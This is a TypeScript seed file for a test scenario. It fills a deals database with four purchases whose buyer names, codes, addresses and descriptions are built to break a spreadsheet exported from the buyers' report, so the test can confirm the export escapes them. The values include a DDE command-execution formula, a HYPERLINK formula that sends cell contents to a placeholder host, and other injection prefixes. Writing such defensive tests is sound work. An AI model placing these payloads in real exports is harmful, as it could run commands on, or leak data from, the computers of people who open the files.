// The `hostile-report` scenario: the default data, with the postal deal (106) renamed and four
// purchases whose every text a buyer could have typed is built to break a spreadsheet made from the
// buyers' report: formulas (=, +, -, @), a leading tab or carriage return, quotes, commas, semicolons
// and line breaks. A report that keeps each as plain text in its own cell is safe to open.
import type { Db } from '../db';
import { DAY, HOUR } from '../dates';

export const HOSTILE_DEAL_ID = 106;
export const HOSTILE_DEAL_NAME = '=HYPERLINK("http://x.test/?"&A1;"قهوه")';

interface HostilePurchase {
  buyer: { first: string; last: string; email: string; phone: string; guest: boolean };
  /** Public codes with the unique code of each; `used` hours after the purchase, or unused. */
  coupons: { publicCode: string; uniqueCode: string; usedAfterHours: number | null }[];
  mobile: string;
  address: string;
  zip: string;
  national: string;
  state: string;
  city: string;
  description: string | null;
}

export const HOSTILE_PURCHASES: readonly HostilePurchase[] = [
  {
    buyer: {
      first: "=cmd|' /C calc'!A0",
      last: 'رضایی, "نقل‌قول"',
      email: 'f1@example.com',
      phone: '+989121110101',
      guest: false,
    },
    coupons: [
      { publicCode: '-91000001', uniqueCode: '+4242', usedAfterHours: 5 },
      { publicCode: '@91000002', uniqueCode: '=1+1', usedAfterHours: null },
    ],
    mobile: '',
    address: '=SUM(1;2)\nطبقه دوم',
    zip: '-0012345678',
    national: '@0012345678',
    state: '+تهران',
    city: 'تهران',
    description: null,
  },
  {
    buyer: { first: '', last: '', email: '@guest;x@example.com', phone: '0912', guest: true },
    coupons: [{ publicCode: '\t91000003', uniqueCode: '55555', usedAfterHours: 2 }],
    mobile: '\r09121110102',
    address: '',
    zip: '',
    national: '',
    state: '',
    city: '',
    description: 'پرداخت اینترنتی<br>-2+3 خیابان "آزادی"، پلاک ۱<br>کد رهگیری ۱۲۳',
  },
  {
    buyer: {
      first: '+مهسا',
      last: '\tکریمی',
      email: 'mahsa@example.com',
      phone: '09121110103',
      guest: false,
    },
    coupons: [
      { publicCode: '91000004', uniqueCode: '-7', usedAfterHours: 1 },
      { publicCode: '91000005', uniqueCode: '12121', usedAfterHours: null },
      { publicCode: '=91000006', uniqueCode: '@A1', usedAfterHours: 30 },
    ],
    mobile: '09121110103',
    address: 'خیابان ولیعصر، "کوچه ۳"، پلاک ۵',
    zip: '1234567890',
    national: '',
    state: 'اصفهان',
    city: '=اصفهان',
    description: null,
  },
  {
    buyer: {
      first: 'سارا',
      last: 'محمدی',
      email: 'sara2@example.com',
      phone: '09121110104',
      guest: false,
    },
    coupons: [{ publicCode: '91000007', uniqueCode: '31313', usedAfterHours: null }],
    mobile: '09121110104',
    address: '',
    zip: '',
    national: '',
    state: '',
    city: '',
    description: 'بدون آدرس<br>@سطر, دوم;"با نقل‌قول"\r\nو سطر سوم<br>',
  },
];

/** Buyer and purchase ids far above the seeded ones, so nothing else moves. */
const FIRST_BUYER = 900;
const FIRST_PURCHASE = 9001;

/**
 * Adds the hostile purchases after the default seed, on the postal deal, after its seven own
 * purchases (so the report's rows 8 to 11).
 */
export function seedHostileReport(db: Db): void {
  const deal = db
    .prepare('SELECT company_id, start_at, discounted_price FROM deals WHERE id = ?')
    .get(HOSTILE_DEAL_ID) as { company_id: number; start_at: number; discounted_price: number };
  db.prepare('UPDATE deals SET name = ? WHERE id = ?').run(HOSTILE_DEAL_NAME, HOSTILE_DEAL_ID);
  const buyer = db.prepare(
    'INSERT INTO buyers (id, first_name, last_name, email, phone, guest) VALUES (?, ?, ?, ?, ?, ?)',
  );
  const purchase = db.prepare(`INSERT INTO purchases (id, deal_id, buyer_id, quantity, total_price,
    created_at, mobile, address, zip_code, national_code, state, city, tx_description)
    VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`);
  const coupon = db.prepare(`INSERT INTO coupons (purchase_id, deal_id, company_id, public_code,
    unique_code, used_at) VALUES (?, ?, ?, ?, ?, ?)`);
  HOSTILE_PURCHASES.forEach((p, k) => {
    const buyerId = FIRST_BUYER + k;
    const purchaseId = FIRST_PURCHASE + k;
    const at = deal.start_at + (22 + k) * DAY;
    const b = p.buyer;
    buyer.run(buyerId, b.first, b.last, b.email, b.phone, b.guest ? 1 : 0);
    purchase.run(
      purchaseId,
      HOSTILE_DEAL_ID,
      buyerId,
      p.coupons.length,
      p.coupons.length * deal.discounted_price,
      at,
      p.mobile,
      p.address,
      p.zip,
      p.national,
      p.state,
      p.city,
      p.description,
    );
    for (const c of p.coupons) {
      const used = c.usedAfterHours === null ? null : at + c.usedAfterHours * HOUR;
      coupon.run(purchaseId, HOSTILE_DEAL_ID, deal.company_id, c.publicCode, c.uniqueCode, used);
    }
  });
}
